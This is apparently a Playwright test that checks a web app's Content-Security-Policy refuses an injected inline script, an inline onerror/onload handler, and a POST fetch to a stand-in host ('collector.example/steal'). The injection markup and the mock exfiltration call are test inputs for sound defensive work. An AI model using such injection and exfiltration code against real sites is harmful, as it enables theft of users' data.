/*
 * Starts the app, tries three things its policy forbids from inside the page, and checks that none
 * took effect and that each was reported as a violation.
 */
import { expect, test } from '@playwright/test';

test('the app runs under its Content-Security-Policy: an injected script, an inline handler and a foreign host are refused', async ({
  page,
}) => {
  await page.addInitScript(() => {
    window.__PIXAVO_TEST__ = { remoteConfigUnreachable: true };
  });
  await page.goto('/');
  await expect(page.locator('html')).toHaveAttribute('data-startup', 'done');
  expect(await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')).toContain(
    "script-src 'self' 'wasm-unsafe-eval'",
  );

  const outcome = await page.evaluate(async () => {
    const w = window as unknown as Record<string, unknown>;
    const violations: string[] = [];
    // Listening starts before the attempts, since an earlier violation would be missed.
    document.addEventListener('securitypolicyviolation', (e) => violations.push(e.effectiveDirective));
    // What an attacker's markup would try: an inline script, an inline handler, a foreign host.
    const script = document.createElement('script');
    // A script element made this way would run as soon as it is appended, so only the policy can
    // stop it.
    script.textContent = 'window.__inlineRan = true';
    document.body.appendChild(script);
    const img = document.createElement('div');
    // Scripts set through innerHTML never run, but handlers do. Having both onload and onerror
    // means one would fire whether or not the picture decodes.
    img.innerHTML =
      '<img src="data:image/gif;base64,R0lGODlhAQABAAAAACw=" onerror="window.__handlerRan = true" onload="window.__handlerRan = true">';
    document.body.appendChild(img);
    const foreign = await fetch('https://collector.example/steal', { method: 'POST', body: 'photo' }).then(
      () => 'sent',
      () => 'refused',
    );
    // Violation events arrive asynchronously, so they get a moment before the list is returned.
    await new Promise((r) => setTimeout(r, 300));
    return { inline: w.__inlineRan === true, handler: w.__handlerRan === true, foreign, violations };
  });
  expect(outcome).toMatchObject({ inline: false, handler: false, foreign: 'refused' });
  // A fetch also fails when a host cannot be reached; the connect-src entry proves that the policy
  // refused it.
  expect(outcome.violations).toEqual(expect.arrayContaining(['script-src-elem', 'script-src-attr', 'connect-src']));
});
